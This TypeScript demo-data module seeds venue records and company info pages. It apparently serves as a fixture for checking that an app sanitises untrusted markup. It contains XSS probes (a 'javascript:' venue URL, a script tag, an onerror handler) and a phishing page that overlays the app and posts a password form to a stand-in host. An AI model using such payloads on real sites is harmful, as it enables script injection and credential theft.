/**
 * What the community tiles lead to: the restaurants near the site, in the venue form of the places service
 * that a company's back end passes through, and one info page for each of the six layouts. Venue pictures
 * are served by the demo itself; info-page pictures are Base64 PNG text, as the back end stores them.
 */
import { COMMUNITY_DEMO_IDS } from './communityTree';
import { bandedPngBase64 } from './pngPicture';
import type { DemoCompany } from './state';

/** Where the demo serves venue pictures: a picture's address is prefix + "original" + suffix. */
export const VENUE_PICTURE_PATH = '/demo-pictures/venues/';

/**
 * These ids are the keys of the map that companyInfoPages builds. The wellness id comes from the
 * community tree, so the tile and its page cannot drift apart. The info pages inside the case
 * categories use some of the same id strings but live in their own records, not in that map.
 */
export const INFO_PAGE_IDS = {
  wellness: COMMUNITY_DEMO_IDS.wellnessInfoPageId,
  dining: 'info-dining',
  contacts: 'info-contacts',
  faq: 'info-faq',
  links: 'info-links',
  news: 'info-news',
  /** Markup that tries to restyle the app, cover its frame and ask for the password; reached by its address. */
  hostile: 'info-hostile',
  /** Left to the browser tests, which fill it through the test control. */
  scratch: 'info-scratch',
} as const;

/**
 * One seed feeds two answers: restaurantsOf reads the short names, distance and picture,
 * venueDetailsOf reads `details`. Neither looks at the other's part, so a picture wanted in both
 * has to be given twice, as "olive" is.
 */
interface VenueSeed {
  id: string;
  name: string;
  /** The list item's short names and distance; absent parts are left out of the record. */
  shortNames?: string[];
  /**
   * Compared with undefined rather than tested for truth, so a distance of 0 would still be sent.
   */
  distance?: number;
  /**
   * A bare name without folder or extension; `picture` turns it into the address parts.
   */
  picture?: string;
  /** The details answer's venue, less its id and name. */
  details: Record<string, unknown>;
}

/**
 * The prefix ends with a slash and the suffix begins with one, so the size word fits between them:
 * "olive" gives /demo-pictures/venues/original/olive.svg. The prefix has no host yet; withBase
 * adds it when an answer is built.
 */
const picture = (name: string) => ({ prefix: VENUE_PICTURE_PATH, suffix: `/${name}.svg` });

// Ten venues; some lack the fields the places service leaves out at times.
const VENUE_SEEDS: VenueSeed[] = [
  {
    id: 'venue-olive-tree',
    name: 'The Olive Tree',
    shortNames: ['Mediterranean'],
    distance: 240,
    picture: 'olive',
    details: {
      description: 'Fresh salads and grilled fish.',
      rating: 8.5,
      likes: { count: 112 },
      price: { tier: 2 },
      attributes: {
        groups: [
          { type: 'wifi', summary: 'Free Wi-Fi' },
          { type: 'creditCards', summary: 'Credit cards' },
          { type: 'wheelchairAccessible', summary: 'Wheelchair access' },
          { type: 'drinks', summary: 'Full bar' },
        ],
      },
      hours: { isOpen: true },
      bestPhoto: picture('olive'),
      photos: { groups: [{ items: [picture('olive-terrace'), picture('olive-dish')] }] },
      location: { address: '12 Harbour Road', city: 'Springfield', country: 'Israel' },
      contact: { formattedPhone: '+972 3-555-0101' },
      url: 'https://olive-tree.example/',
      categories: [{ name: 'Mediterranean Restaurant' }],
    },
  },
  {
    id: 'venue-noodle-bar',
    name: 'Noodle Bar',
    shortNames: ['Asian'],
    distance: 410,
    details: {
      likes: { count: 0 },
      hours: { isOpen: false },
      attributes: { groups: [] },
      photos: { groups: [] },
      location: { address: '3 Mill Lane', city: 'Springfield', country: 'Israel' },
      contact: {},
      url: 'javascript:alert(document.domain)',
      categories: [{ name: 'Noodle House' }],
    },
  },
  {
    id: 'venue-corner-cafe',
    name: 'Corner Cafe',
    shortNames: ['Cafe', 'Bakery'],
    distance: 250,
    picture: 'cafe',
    details: {
      description: 'Pastries baked on site.',
      rating: 7.9,
      likes: { count: 45 },
      price: { tier: 1 },
      attributes: { groups: [{ type: 'outdoorSeating', summary: 'Outdoor seating' }] },
      bestPhoto: picture('cafe'),
      photos: { groups: [{ items: [picture('cafe-counter')] }] },
      location: { address: '1 Station Square' },
      contact: { formattedPhone: '+972 3-555-0133' },
      categories: [{ name: 'Café' }],
    },
  },
  {
    id: 'venue-sushi-ya',
    name: 'Sushi Ya',
    shortNames: ['Sushi'],
    distance: 620,
    picture: 'sushi',
    details: {
      description: 'Counter seats only.',
      rating: 9.1,
      likes: { count: 301 },
      price: { tier: 4 },
      attributes: { groups: [{ type: 'drinks', summary: 'Sake' }] },
      hours: { isOpen: true },
      bestPhoto: picture('sushi'),
      photos: { groups: [{ items: [] }] },
      location: { address: '40 Bay Street', city: 'Springfield', country: 'Israel' },
      contact: { formattedPhone: '+972 3-555-0144' },
      url: 'https://sushi-ya.example/menu?lang=en',
      categories: [{ name: 'Sushi Restaurant' }],
    },
  },
  { id: 'venue-food-truck', name: 'Food Truck', shortNames: ['Street Food'], details: {} },
  {
    id: 'venue-green-bowl',
    name: 'Green Bowl',
    distance: 90,
    picture: 'bowl',
    details: { rating: 6.4, likes: { count: 12 }, categories: [{ name: 'Salad Place' }] },
  },
  {
    id: 'venue-pizza-stop',
    name: 'Pizza Stop',
    shortNames: ['Pizza'],
    distance: 330,
    picture: 'pizza',
    details: { likes: { count: 77 }, price: { tier: 3 }, categories: [] },
  },
  {
    id: 'venue-burger-joint',
    name: 'Burger Joint',
    shortNames: ['Burgers'],
    distance: 510,
    details: { rating: 8.0, hours: { isOpen: false }, url: 'http://burgers.example/' },
  },
  {
    id: 'venue-taco-place',
    name: 'Taco Place',
    shortNames: ['Mexican'],
    distance: 700,
    picture: 'taco',
    details: { likes: { count: 8 }, attributes: { groups: [{ type: 'wifi', summary: 'Wi-Fi' }] } },
  },
  {
    id: 'venue-tea-house',
    name: 'Tea House',
    shortNames: ['Tea Room'],
    distance: 150,
    details: { description: 'Forty kinds of tea.', rating: 7.2 },
  },
];

/** Picture fields as the back end sends them: the prefix made absolute on this company's own address. */
function withBase(value: unknown, base: string): unknown {
  // Arrays are walked item by item, because photos sit several levels down, in groups of items.
  if (Array.isArray(value)) return value.map((item) => withBase(item, base));
  // Null needs its own test, since typeof reports it as an object and Object.entries would throw
  // on it. Strings, numbers and undefined come back as they are.
  if (typeof value !== 'object' || value === null) return value;
  // Builds a new object and leaves the seed alone. Writing into the seed would add a base again on
  // every request and mix the companies' addresses. A string field named `prefix` is changed at
  // whatever depth it stands, so a seed must not use that name for anything else.
  return Object.fromEntries(
    Object.entries(value).map(([key, field]) => [
      key,
      key === 'prefix' && typeof field === 'string' ? `${base}${field}` : withBase(field, base),
    ]),
  );
}

/** The items of a venue category's list. */
export function restaurantsOf(foursquareId: string, base: string): object[] {
  // Only one category id has venues; another id gets an empty list, not an error.
  if (foursquareId !== COMMUNITY_DEMO_IDS.restaurantsFoursquareId) return [];
  // Keeps the order of the seeds, which is not sorted by distance: 240, 410, 250 and so on.
  return VENUE_SEEDS.map((seed) => {
    const venue: Record<string, unknown> = { id: seed.id, name: seed.name };
    // The field is added only when the seed has it, so the answer lacks the key altogether instead
    // of holding null. Green Bowl has no short names and is sent without `categories`.
    if (seed.shortNames) venue.categories = seed.shortNames.map((shortName) => ({ shortName }));
    if (seed.distance !== undefined) venue.location = { distance: seed.distance };
    // The photo stands beside the venue here, while the details answer keeps its pictures inside
    // the venue. Food Truck has no picture, so its item holds `venue` alone.
    return withBase(seed.picture ? { venue, photo: picture(seed.picture) } : { venue }, base) as object;
  });
}

/** The details answer's venue, or undefined for an unknown id. */
export function venueDetailsOf(id: string, base: string): object | undefined {
  const seed = VENUE_SEEDS.find((candidate) => candidate.id === id);
  // An unknown id passes its undefined through the `&&`. The details are spread last, so an `id`
  // or `name` among them would replace the seed's own.
  return seed && (withBase({ id: seed.id, name: seed.name, ...seed.details }, base) as object);
}

/** A venue picture: a plate in a colour drawn from the file name. */
export function venuePictureSvg(name: string): string {
  // Turns the name into a hue, so the same name gets the same colour on every run. Taking the
  // remainder at each step keeps it from 0 to 359: for "ab", 97 comes first, then 97 * 31 + 98 =
  // 3105, which leaves 225. An empty name gives 0.
  let hash = 0;
  for (const character of name) hash = (hash * 31 + character.charCodeAt(0)) % 360;
  // Only the computed number enters the markup, never the name itself, so the name needs no
  // escaping.
  return `<svg xmlns="http://www.w3.org/2000/svg" width="320" height="240" viewBox="0 0 320 240">
<rect width="320" height="240" fill="hsl(${hash}, 55%, 55%)"/>
<circle cx="160" cy="120" r="80" fill="#fff"/><circle cx="160" cy="120" r="58" fill="hsl(${hash}, 40%, 85%)"/>
</svg>`;
}

/**
 * Encoded once when the module loads. The results are plain strings, so the pages of all companies
 * can share them.
 */
const PNG = {
  teal: bandedPngBase64(48, 32, [0, 146, 140], [9, 100, 95]),
  gold: bandedPngBase64(48, 32, [241, 196, 0], [192, 157, 12]),
  blue: bandedPngBase64(48, 32, [112, 189, 198], [79, 172, 182]),
  red: bandedPngBase64(48, 32, [211, 65, 90], [186, 41, 66]),
};

/** The host the hostile info page's form, frame and style sheet point at; nothing may ever reach it. */
export const HOSTILE_HOST = 'https://accounts-check.example';

/**
 * Only the id is certain; which other fields a page has differs from layout to layout, and the
 * scratch page has just a header.
 */
export type DemoInfoPage = { id: string } & Record<string, unknown>;

/**
 * Returns new page objects on each call, so that editing a page of one company leaves the others'
 * pages as seeded. Texts with several parts are joined by ";;;" and belong together by position:
 * on the wellness page "Yoga" goes with "Tuesdays at noon" and the gold picture. Keep the number
 * of parts equal when adding one.
 */
function seededInfoPages(): DemoInfoPage[] {
  // In the news page the script, the image handler and the link would each set
  // window.__infoPageRan to a word of their own, so the value shows which of them ran.
  return [
    {
      id: INFO_PAGE_IDS.wellness,
      templateCode: 100000000,
      mainHeader: 'Wellness on campus',
      subHeader: 'Gym;;;Yoga;;;Quiet room',
      dynamicContent: '<p>Opens at 7:00</p>;;;<p>Tuesdays&nbsp;at noon</p>;;;<p>Floor 3</p>',
      desktopImage: [PNG.teal, PNG.gold, PNG.blue],
      mobileImage: null,
    },
    {
      id: INFO_PAGE_IDS.dining,
      templateCode: 100000001,
      mainHeader: 'Cafeteria;;;Coffee corner',
      subHeader: 'Building A;;;Lobby',
      dynamicContent: '<p>Hot lunch every day</p>;;;<p>Fresh pastries</p>',
      desktopImage: [PNG.gold, PNG.red],
      mobileImage: null,
    },
    {
      id: INFO_PAGE_IDS.contacts,
      templateCode: 100000002,
      subHeader: 'Reception;;;Security;;;IT desk',
      dynamicContent: '<p>Extension 100</p>;;;<p>Extension 200</p>',
    },
    {
      id: INFO_PAGE_IDS.faq,
      templateCode: 100000003,
      mainHeader: 'Not shown',
      subHeader: 'Where do I park?;;;Can I bring a guest?;;;Is there a shuttle?',
      dynamicContent: '<p>Level -2, <b>any</b> spot.</p>;;;<p>Yes, sign them in at the <b>reception</b>.</p>',
    },
    {
      id: INFO_PAGE_IDS.links,
      templateCode: 100000004,
      dynamicContent: '<p>Campus&nbsp;map</p>;;;<p><b>Parking</b> rules</p>;;;Lost and found',
    },
    {
      id: INFO_PAGE_IDS.news,
      templateCode: 100000005,
      mainHeader: 'Campus news;;;this week',
      subHeader: '<b>Welcome</b> back',
      dynamicContent:
        '<p>Opening&nbsp;hours changed.</p>' +
        '<p>Read <a href="https://news.example/campus/story">the <b>full</b> story</a>.</p>' +
        '<script>window.__infoPageRan = "script"</script>' +
        '<img src="missing.png" alt="" onerror="window.__infoPageRan = \'onerror\'">' +
        '<a href="javascript:window.__infoPageRan = \'link\'">Old archive</a>',
      desktopImage: [PNG.red],
    },
    {
      id: INFO_PAGE_IDS.hostile,
      templateCode: 100000005,
      mainHeader: 'Account notice',
      subHeader:
        '<style>body { background: rgb(255, 0, 0) !important } .app-bar, .CommunityTopHeader-bar, header { display: none !important }</style>' +
        `<link rel="stylesheet" href="${HOSTILE_HOST}/theme.css">` +
        `<meta http-equiv="refresh" content="1;url=${HOSTILE_HOST}/">` +
        '<b>Your session</b> has ended',
      dynamicContent:
        '<div class="hostile-cover" style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">' +
        'Session expired</div>' +
        `<form class="hostile-form" action="${HOSTILE_HOST}/collect" method="post">` +
        '<label>Password <input type="password" name="password"></label>' +
        '<button type="submit">Sign in again</button></form>' +
        `<iframe src="${HOSTILE_HOST}/frame"></iframe>` +
        `<object data="${HOSTILE_HOST}/object"></object><embed src="${HOSTILE_HOST}/embed">` +
        '<p style="margin-top: -3000px">Read <a href="https://news.example/notice" target="_self">the notice</a>.</p>' +
        '<img class="hostile-picture" src="data:image/png;base64,' +
        PNG.teal +
        '">',
    },
    { id: INFO_PAGE_IDS.scratch, templateCode: 100000005, mainHeader: 'Scratch page' },
  ];
}

/**
 * Fills the company's pages on first use rather than through a seeder, then returns the same live
 * map each time, so a page changed through it stays changed for later calls.
 */
export function companyInfoPages(company: DemoCompany): Map<string, DemoInfoPage> {
  let pages = company.data.infoPages as Map<string, DemoInfoPage> | undefined;
  // An emptied map still counts as present, so deleted pages do not come back. The seeded set
  // returns only if the field itself is cleared.
  if (!pages) {
    // Keyed by page id; if two seeded pages shared an id, the later one would silently replace the
    // earlier.
    pages = new Map(seededInfoPages().map((page) => [page.id, page]));
    company.data.infoPages = pages;
  }
  return pages;
}
